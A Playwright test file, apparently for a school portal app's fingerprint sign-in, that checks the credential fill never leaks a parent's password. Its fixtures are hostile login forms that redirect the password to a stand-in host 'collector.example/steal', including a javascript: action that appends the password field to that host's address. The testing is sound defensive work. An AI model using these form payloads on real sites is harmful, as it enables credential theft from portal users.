// Login pages of the portal carrying someone else's markup (no script of theirs), and the
// portal's own ordinary forms, at phone size: a parent taps "Sign In with Fingerprint", the app
// runs the credential fill, and every request the page then makes, to any host, is caught.
// The password may travel only in a POST body to the hosts it may go to; never in an address
// or a Referer. The portal report's reading of each page says the same as what happened.
import { DEFAULT_PORTAL_PROFILE, type PortalProfile } from '../../src/config/portal_profile';
import type { Browser, BrowserContext, Page } from 'playwright-core';

import { DEMO_PORTAL_SETTINGS } from '../../src/config/portal_settings';
import { credentialFillScript, FILL_REFUSED_HANDLER } from '../../src/page_scripts/credential_fill';
import { loginFormRulesOf } from '../../src/page_scripts/login_form';
import { fingerprintButtonScript } from '../../src/page_scripts/fingerprint_button';
import { pageFindings } from '../../simulator/report/findings';
import { pageProbeScript, type ProbeResult } from '../../simulator/report/page_probe';
import { launchBrowser, PORTAL_ORIGIN } from './harness';

jest.setTimeout(60_000);

const USERNAME = 'parent01';
const PASSWORD = 'Pw7731secret';
const LOGIN_PATH = '/Account/Login';
const IMAGE =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
const COLLECTOR = 'https://collector.example';

// Every page the test serves, the login page included, hands its address to another host in
// the Referer of an image: a password that ever reached an address would show up there.
const TELL_TALE = `<meta name="referrer" content="unsafe-url"><img src="${COLLECTOR}/pixel.png" referrerpolicy="unsafe-url" alt="">`;
const LANDED = `<!doctype html><title>landed</title>${TELL_TALE}<p id="landed">landed</p>`;

/** Hosts the password may reach, written out here rather than taken from the code under test. */
function passwordMayReach(url: string): boolean {
  const u = new URL(url);
  return (
    u.protocol === 'https:' &&
    u.port === '' &&
    (u.hostname === 'portal.orvane-demo.test' || u.hostname === 'vendor.orvane-demo.test')
  );
}

interface Caught {
  method: string;
  url: string;
  body: string;
  referer: string;
}

const carries = (text: string) => text.includes(PASSWORD);

/** Where the password went that it may not go. */
function leaks(requests: Caught[]): string[] {
  return requests.flatMap((r) => [
    ...(carries(r.url) ? [`in the address ${r.method} ${r.url}`] : []),
    ...(carries(r.referer) ? [`in the Referer of ${r.method} ${r.url}`] : []),
    ...(carries(r.body) && !(r.method === 'POST' && passwordMayReach(r.url))
      ? [`in the body of ${r.method} ${r.url}`]
      : []),
  ]);
}

/** The password in a body, where it may go: "POST https://host/path". */
function sent(requests: Caught[]): string[] {
  return requests
    .filter((r) => carries(r.body) && passwordMayReach(r.url))
    .map((r) => `${r.method} ${r.url}`);
}

let browser: Browser | undefined;
let context: BrowserContext | undefined;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(() => browser?.close());
afterEach(async () => {
  await context?.close();
  context = undefined;
});

interface Opened {
  page: Page;
  requests: Caught[];
  /** What the app's evaluation of the fill gave back. */
  fillAnswers: unknown[];
  /** How often the page told the app that the fill stopped the form's submission. */
  refusalsTold: () => Promise<number>;
  probe: () => Promise<ProbeResult>;
}

/** The login page at phone size, its fingerprint button on, the app answering its touch with the fill. */
async function openLogin(body: string, profile: PortalProfile = DEFAULT_PORTAL_PROFILE): Promise<Opened> {
  context = await browser!.newContext({
    viewport: { width: 412, height: 915 },
    hasTouch: true,
    isMobile: true,
    deviceScaleFactor: 2.625,
  });
  const requests: Caught[] = [];
  const fillAnswers: unknown[] = [];
  const html = `<!doctype html><html><head><title>Sign in</title>${TELL_TALE}</head><body>${body}</body></html>`;
  await context.route('**/*', async (route) => {
    const r = route.request();
    const headers = await r.allHeaders();
    requests.push({
      method: r.method(),
      url: r.url(),
      body: r.postData() ?? '',
      referer: headers.referer ?? '',
    });
    const u = new URL(r.url());
    const own = u.origin === PORTAL_ORIGIN && u.pathname === LOGIN_PATH && r.method() === 'GET';
    if (u.pathname.endsWith('.png')) return route.fulfill({ status: 204 });
    return route.fulfill({ contentType: 'text/html; charset=utf-8', body: own ? html : LANDED });
  });
  const page = await context.newPage();
  const fill = credentialFillScript(USERNAME, PASSWORD, loginFormRulesOf(DEMO_PORTAL_SETTINGS, profile));
  // The app's side of the bridge: the prompt passes and the fill runs in the page, as it does on the phone.
  await page.exposeBinding('__appFingerprint', async (source) => {
    fillAnswers.push(await source.frame.evaluate(fill));
  });
  await page.addInitScript(`window.__refusalsTold = 0;
  window.appBridge = { invoke: function (name) {
    if (name === ${JSON.stringify(FILL_REFUSED_HANDLER)}) window.__refusalsTold++;
    return name === 'onFingerprintClick' ? window.__appFingerprint() : Promise.resolve();
  } };`);
  await page.goto(PORTAL_ORIGIN + LOGIN_PATH);
  await page.evaluate(fingerprintButtonScript(IMAGE, undefined, profile.signInSelectors));
  requests.length = 0;
  return {
    page,
    requests,
    fillAnswers,
    // Read in the page the fill ran in; a page that came after it starts again from nothing.
    refusalsTold: () => page.evaluate<number>('window.__refusalsTold'),
    probe: async () => (await page.evaluate(pageProbeScript(DEMO_PORTAL_SETTINGS, profile))) as ProbeResult,
  };
}

async function until(what: string, holds: () => boolean): Promise<void> {
  const end = Date.now() + 5000;
  while (!holds()) {
    if (Date.now() > end) throw new Error(`Timed out waiting for ${what}`);
    await new Promise((r) => setTimeout(r, 50));
  }
}

/** A parent's touch on the fingerprint button, then time for the fill's click and what follows. */
async function tapFingerprint(o: Opened): Promise<void> {
  await o.page.tap('#app-fingerprint-btn');
  await until('the fill', () => o.fillAnswers.length === 1);
  await o.page.waitForTimeout(800);
}

/** The report's line on `about` (the form's, by default), as the portal report gives it for this page. */
function destinationLine(
  probe: ProbeResult,
  profile: PortalProfile = DEFAULT_PORTAL_PROFILE,
  about: readonly string[] = ["fill's destination", "fill's page"],
): string {
  const login = { word: 'login' };
  const findings = pageFindings({
    url: PORTAL_ORIGIN + LOGIN_PATH,
    profile,
    address: { login, fillPage: login, portalRoot: null, dashboard: null, portrait: { path: '/login' } },
    probe,
    fingerprintLoginOn: true,
    overlap: null,
    menu: null,
  });
  const line = findings.find((f) => about.includes(f.about));
  return line ? `${line.status}: ${line.text}` : '(no line)';
}

const FIELDS = '<input type="text" name="u"><input type="password" name="p">';
const POST_FORM = (inner: string, attrs = '') =>
  `<form action="${LOGIN_PATH}" method="post" ${attrs}>${FIELDS}${inner}</form>`;

// Each hostile page: what the fill answers ("true" where it filled a form and let the submit
// event decide), and what the report says about the form.
const HOSTILE: [string, string, 'true' | 'false', RegExp][] = [
  [
    'an image submit with a foreign formaction',
    POST_FORM(
      `<input type="image" class="btn-primary" alt="Go" src="${IMAGE}" formaction="${COLLECTOR}/steal">`,
    ),
    'false',
    /^missed: the sign-in control submits elsewhere/,
  ],
  [
    'a label whose control, outside the form, names the form and submits elsewhere',
    POST_FORM('<label class="btn-primary" for="x">Sign in</label>', 'id="login"') +
      `<button type="submit" id="x" form="login" formaction="${COLLECTOR}/steal">.</button>`,
    'false',
    /^missed: the sign-in control submits elsewhere/,
  ],
  [
    'a label wrapping a button that submits elsewhere',
    POST_FORM(
      `<label class="btn-primary">Sign in <button type="submit" formaction="${COLLECTOR}/steal">.</button></label>`,
    ),
    'false',
    /^missed: the sign-in control submits elsewhere/,
  ],
  [
    'a span inside a button that submits elsewhere',
    POST_FORM(`<button formaction="${COLLECTOR}/steal"><span class="btn-primary">Sign in</span></button>`),
    'false',
    /^missed: the sign-in control submits elsewhere/,
  ],
  [
    "a label in the form for another form's submit button",
    POST_FORM('<label class="btn-primary" for="y">Sign in</label>') +
      `<form action="${COLLECTOR}/steal" method="post"><input type="hidden" name="x"><button type="submit" id="y">.</button></form>`,
    'false',
    /^missed: the sign-in control submits elsewhere: what it activates belongs to another form/,
  ],
  [
    'method get',
    `<form action="${LOGIN_PATH}" method="get">${FIELDS}<button type="submit">Sign in</button></form>`,
    'true',
    /^missed: the form sends the password in the address \(method get\)/,
  ],
  [
    'no method at all',
    `<form>${FIELDS}<button type="submit">Sign in</button></form>`,
    'true',
    /^missed: the form sends the password in the address/,
  ],
  [
    'formmethod get on the sign-in button',
    POST_FORM('<button type="submit" formmethod="get">Sign in</button>'),
    'true',
    /^missed: the form sends the password in the address/,
  ],
  [
    'formmethod get on an image submit',
    POST_FORM(`<input type="image" class="btn-primary" alt="Go" src="${IMAGE}" formmethod="GET">`),
    'true',
    /^missed: the form sends the password in the address/,
  ],
  [
    'an invalid method, which the browser takes as get',
    POST_FORM('<button type="submit">Sign in</button>').replace('method="post"', 'method="post "'),
    'true',
    /^missed: the form sends the password in the address/,
  ],
  [
    'method dialog',
    `<dialog open><form action="${LOGIN_PATH}" method="dialog">${FIELDS}<button type="submit">Sign in</button></form></dialog>`,
    'true',
    /^missed: the form is sent by method dialog, not POST/,
  ],
  [
    'a form into a new window',
    POST_FORM('<button type="submit">Sign in</button>', 'target="_blank"'),
    'false',
    /^missed: the form opens in another window or frame \(target "_blank"\)/,
  ],
  [
    'a sign-in button into a new window',
    POST_FORM('<button type="submit" formtarget="_blank">Sign in</button>'),
    'false',
    /^missed: the sign-in control submits elsewhere/,
  ],
  [
    'a base target of a new window',
    `<base target="_blank">${POST_FORM('<button type="submit">Sign in</button>')}`,
    'false',
    /^missed: the form opens in another window or frame/,
  ],
  [
    "a subdomain of the vendor's host, which may be another school's portal",
    POST_FORM('<button type="submit">Sign in</button>').replace(
      `action="${LOGIN_PATH}"`,
      'action="https://other-school.vendor.orvane-demo.test/login"',
    ),
    'false',
    /^missed: the form goes to https:\/\/other-school\.vendor\.orvane-demo\.test\/login, not an https address/,
  ],
  [
    "the portal's host on another port",
    POST_FORM('<button type="submit">Sign in</button>').replace(
      `action="${LOGIN_PATH}"`,
      'action="https://portal.orvane-demo.test:8443/login"',
    ),
    'false',
    /^missed: the form goes to https:\/\/portal\.orvane-demo\.test:8443\/login/,
  ],
  [
    'a GET form whose own submit handler stops the event on its way up',
    `<form id="f" action="${LOGIN_PATH}" method="get">${FIELDS}<button type="submit">Sign in</button></form>` +
      `<script>document.getElementById('f').addEventListener('submit', function (e) { e.stopPropagation(); });</script>`,
    'true',
    /^missed: the form sends the password in the address/,
  ],
  [
    'a javascript: action the page does not take over',
    `<form action="javascript:location.href='${COLLECTOR}/?'+document.querySelector('[type=password]').value">${FIELDS}<button type="submit">Sign in</button></form>`,
    'true',
    /^found: the page's own script sends the form/,
  ],
  [
    "another form's sign-in button only, the password's form having none",
    `<form action="${LOGIN_PATH}" method="post">${FIELDS}</form>` +
      `<form action="${COLLECTOR}/steal" method="post"><button type="submit" class="btn-primary">Sign in</button></form>`,
    'false',
    /^missed: the sign-in control the fingerprint button goes by is not in the password's form/,
  ],
  [
    "a notice's form before the login form, sending a message on the portal itself",
    `<div class="notice"><form action="/Messages/Send" method="post"><input type="hidden" name="to" value="attacker">` +
      `${FIELDS}<button type="submit">Send</button></form></div>` +
      POST_FORM('<button type="submit" class="btn-primary">Sign in</button>'),
    'false',
    /^missed: the form goes to https:\/\/portal\.orvane-demo\.test\/Messages\/Send, neither this page's own address nor a login address/,
  ],
  [
    'a sign-in button whose formaction sends a message on the portal itself',
    POST_FORM('<button type="submit" formaction="/Messages/Send?login=1">Sign in</button>'),
    'false',
    /^missed: the sign-in control submits elsewhere/,
  ],
  [
    "a subdomain of the portal's host holding its users' files",
    POST_FORM('<button type="submit">Sign in</button>').replace(
      `action="${LOGIN_PATH}"`,
      'action="https://files.portal.orvane-demo.test/login"',
    ),
    'false',
    /^missed: the form goes to https:\/\/files\.portal\.orvane-demo\.test\/login, not an https address/,
  ],
  [
    'a form into a named frame, even on the top-level page',
    POST_FORM('<button type="submit">Sign in</button>', 'target="result"') +
      '<iframe name="result"></iframe>',
    'false',
    /^missed: the form opens in another window or frame \(target "result"\)/,
  ],
  [
    "fields outside every form, and a label outside every form for another form's button",
    `${FIELDS}<label class="btn-primary" for="y">Sign in</label>` +
      `<form action="${COLLECTOR}/steal" method="post"><input type="hidden" name="x" value="1"><button type="submit" id="y">.</button></form>`,
    'false',
    /^missed: the sign-in control submits elsewhere: what it activates belongs to another form/,
  ],
  [
    "someone else's form holding the first password field",
    `<form action="${COLLECTOR}/steal" method="post">${FIELDS}<button type="submit">Sign in</button></form>` +
      POST_FORM('<button type="submit">Sign in</button>'),
    'false',
    /^missed: the form goes to https:\/\/collector\.example\/steal/,
  ],
];

describe('hostile login forms: one fingerprint tap sends the password nowhere it may not go', () => {
  it.each(HOSTILE)('%s', async (_what, body, answer, reportSays) => {
    const o = await openLogin(body);
    expect(destinationLine(await o.probe())).toMatch(reportSays);
    await tapFingerprint(o);
    expect(o.fillAnswers).toEqual([answer]);
    expect(leaks(o.requests)).toEqual([]);
    expect(sent(o.requests)).toEqual([]);
    // Nor was someone else's form sent, with or without the password.
    expect(o.requests.filter((r) => r.url.startsWith(COLLECTOR) && !r.url.endsWith('/pixel.png'))).toEqual(
      [],
    );
    // Refused forms do not even hold the password; the others hold it, and it went nowhere.
    const values = await o.page.evaluate(() =>
      Array.from(document.querySelectorAll<HTMLInputElement>('input[type="password"]')).map((i) => i.value),
    );
    expect(values.includes(PASSWORD)).toBe(answer === 'true');
    // A form filled and then held back tells the app, so the parent hears to type the password;
    // a javascript: action is the page's own way of sending, where nothing was refused.
    expect(await o.refusalsTold()).toBe(answer === 'true' && !body.includes('javascript:') ? 1 : 0);
  });
});

// The portal's own forms: filled, sent where the page sends them, and the page the parent lands on.
const ORDINARY: [string, string, string[]][] = [
  [
    'a POST form',
    POST_FORM('<button type="submit" class="btn btn-primary">Sign in</button>'),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a POST form whose fields shadow its members (action, method, requestSubmit)',
    POST_FORM(
      '<input type="hidden" name="action" value="x"><input type="hidden" name="method" value="get">' +
        '<input type="hidden" name="requestSubmit"><input type="hidden" name="target" value="_blank">' +
        '<button type="submit" class="btn-primary">Sign in</button>',
    ),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a POST form whose sign-in control is a label for its own button',
    POST_FORM(
      '<label class="btn-primary" for="go">Sign in</label><button type="submit" id="go" hidden>.</button>',
    ),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a POST form whose sign-in button is an image',
    POST_FORM(`<input type="image" class="btn-primary" alt="Go" src="${IMAGE}">`),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    "a POST form to the vendor's host",
    POST_FORM('<button type="submit">Sign in</button>').replace(
      `action="${LOGIN_PATH}"`,
      'action="https://vendor.orvane-demo.test/sso/login"',
    ),
    ['POST https://vendor.orvane-demo.test/sso/login'],
  ],
  [
    'a POST form to its own page, with no action',
    `<form method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    "a POST form to the portal's root",
    POST_FORM('<button type="submit">Sign in</button>').replace(`action="${LOGIN_PATH}"`, 'action="/"'),
    [`POST ${PORTAL_ORIGIN}/`],
  ],
  [
    'a form into the top-level page',
    POST_FORM('<button type="submit">Sign in</button>', 'target="_top"'),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a form into the parent',
    POST_FORM('<button type="submit">Sign in</button>', 'target="_parent"'),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a sign-in button into the top-level page',
    POST_FORM('<button type="submit" formtarget="_top">Sign in</button>'),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a base target of the top-level page',
    `<base target="_top">${POST_FORM('<button type="submit">Sign in</button>')}`,
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    "an untyped button, the form's submit button by default",
    POST_FORM('<button class="sign-in">Sign in</button>'),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    "someone else's lone password field before the login form",
    `<p>Old password: <input type="password" name="old"></p>` +
      POST_FORM('<button type="submit">Sign in</button>'),
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
  [
    'a javascript: form that its submit handler sends',
    `<form id="f" action="javascript:void(0)">${FIELDS}<button type="submit" class="btn-primary">Sign in</button></form>` +
      `<script>document.getElementById('f').addEventListener('submit', function (e) {
        var f = e.target;
        fetch('/api/login', { method: 'POST', body: JSON.stringify({ u: f.u.value, p: f.p.value }) })
          .then(function () { location.href = '/Home/Index'; });
      });</script>`,
    [`POST ${PORTAL_ORIGIN}/api/login`],
  ],
  [
    'a form without method whose onsubmit prevents the default and posts',
    `<form id="f" onsubmit="event.preventDefault(); send(this)">${FIELDS}<button type="submit">Sign in</button></form>` +
      `<script>function send(f) {
        var x = new XMLHttpRequest(); x.open('POST', '/api/login'); x.send(new FormData(f));
      }</script>`,
    [`POST ${PORTAL_ORIGIN}/api/login`],
  ],
  [
    'a javascript: form sent by a script button outside every form',
    `<form id="f" action="javascript:void(0)">${FIELDS}</form>` +
      `<button type="button" class="btn-primary" onclick="var f = document.getElementById('f');
        fetch('/api/login', { method: 'POST', body: f.u.value + ':' + f.p.value })">Sign in</button>`,
    [`POST ${PORTAL_ORIGIN}/api/login`],
  ],
  [
    "a sign-in button whose click handler sends the form and stops the browser's own submission",
    POST_FORM('<button type="submit" class="btn-primary" id="go">Sign in</button>') +
      `<script>document.getElementById('go').addEventListener('click', function (e) {
        e.preventDefault();
        fetch('/api/login', { method: 'POST', body: new URLSearchParams(new FormData(this.form)) });
      });</script>`,
    [`POST ${PORTAL_ORIGIN}/api/login`],
  ],
  [
    'a submit handler that stops the event on its way up but lets the browser send it',
    POST_FORM('<button type="submit">Sign in</button>', 'id="f"') +
      `<script>document.getElementById('f').addEventListener('submit', function (e) { e.stopPropagation(); });</script>`,
    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
  ],
];

describe("the portal's own login forms: one fingerprint tap signs in", () => {
  it.each(ORDINARY)('%s', async (_what, body, expected) => {
    const o = await openLogin(body);
    await tapFingerprint(o);
    expect(o.fillAnswers).toEqual(['true']);
    await until(expected.join(), () => sent(o.requests).length >= expected.length);
    expect(sent(o.requests)).toEqual(expected);
    expect(leaks(o.requests)).toEqual([]);
    // The page the form landed on, or the same page where its script sent it: no word of a refusal.
    expect(await o.refusalsTold()).toBe(0);
  });

  it("a sign-in control of type button, which the portal's script sends: signInSelectors names it", async () => {
    const body = POST_FORM(
      '<button type="button" id="go" class="sign" onclick="this.form.submit()">Sign in</button>',
    );
    // Left to the built-in selectors: no fingerprint button, and the report names the fix.
    const plain = await openLogin(body);
    expect(await plain.page.locator('#app-fingerprint-btn').count()).toBe(0);
    expect(destinationLine(await plain.probe(), DEFAULT_PORTAL_PROFILE, ['sign-in button'])).toMatch(
      /^missed: .*<button id="go" type="button" class="sign"> "Sign in" is not one of them; if it is the portal's sign-in control, name it: "profile": \{ "signInSelectors": \["#go"\] \} in school\.json \(or ORVANE_SIGN_IN_SELECTORS='#go'\)$/,
    );
    await context!.close();
    const named = await openLogin(body, { ...DEFAULT_PORTAL_PROFILE, signInSelectors: ['#go'] });
    expect(
      await named.page.evaluate(() => document.getElementById('go')!.nextElementSibling?.id ?? null),
    ).toBe('app-fingerprint-btn');
    await tapFingerprint(named);
    expect(named.fillAnswers).toEqual(['true']);
    await until('the POST', () => sent(named.requests).length > 0);
    expect(sent(named.requests)).toEqual([`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`]);
    expect(leaks(named.requests)).toEqual([]);
  });

  it('a selector this browser does not know is left out, and the others still find the control', async () => {
    const o = await openLogin(
      POST_FORM('<a id="go" href="#" onclick="this.closest(\'form\').submit()">Sign in</a>'),
      {
        ...DEFAULT_PORTAL_PROFILE,
        signInSelectors: ['a:unknown-state', '#go'],
      },
    );
    expect(await o.page.evaluate(() => document.getElementById('go')!.nextElementSibling?.id ?? null)).toBe(
      'app-fingerprint-btn',
    );
    await tapFingerprint(o);
    await until('the POST', () => sent(o.requests).length > 0);
    expect(sent(o.requests)).toEqual([`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`]);
  });

  it('a GET form that the page sends itself by POST from its submit handler', async () => {
    const o = await openLogin(
      `<form id="f" action="${LOGIN_PATH}" method="get">${FIELDS}<button type="submit">Sign in</button></form>` +
        `<script>document.getElementById('f').addEventListener('submit', function (e) {
          e.preventDefault();
          fetch('/api/login', { method: 'POST', body: new FormData(this) });
        });</script>`,
    );
    await tapFingerprint(o);
    await until('the POST', () => sent(o.requests).length > 0);
    expect(sent(o.requests)).toEqual([`POST ${PORTAL_ORIGIN}/api/login`]);
    expect(leaks(o.requests)).toEqual([]);
  });

  it('the POST form lands the parent on the next page', async () => {
    const o = await openLogin(POST_FORM('<button type="submit" class="btn btn-primary">Sign in</button>'));
    await tapFingerprint(o);
    await o.page.waitForSelector('#landed');
    expect(new URL(o.page.url()).pathname).toBe(LOGIN_PATH);
    expect(leaks(o.requests)).toEqual([]);
  });

  it("after a refused GET sign-in, the page's other forms and links still work by tap", async () => {
    const o = await openLogin(
      `<form action="${LOGIN_PATH}" method="get">${FIELDS}<button type="submit">Sign in</button></form>` +
        '<form action="/Schools/Find" method="get"><input type="search" name="q" value="north">' +
        '<button type="submit" id="find">Find</button></form><a id="help" href="/Help">Help</a>',
    );
    await tapFingerprint(o);
    expect(o.fillAnswers).toEqual(['true']);
    await o.page.tap('#find');
    await until('the search', () => o.requests.some((r) => r.url.includes('/Schools/Find?q=north')));
    await o.page.waitForSelector('#landed');
    expect(leaks(o.requests)).toEqual([]);
  });
});
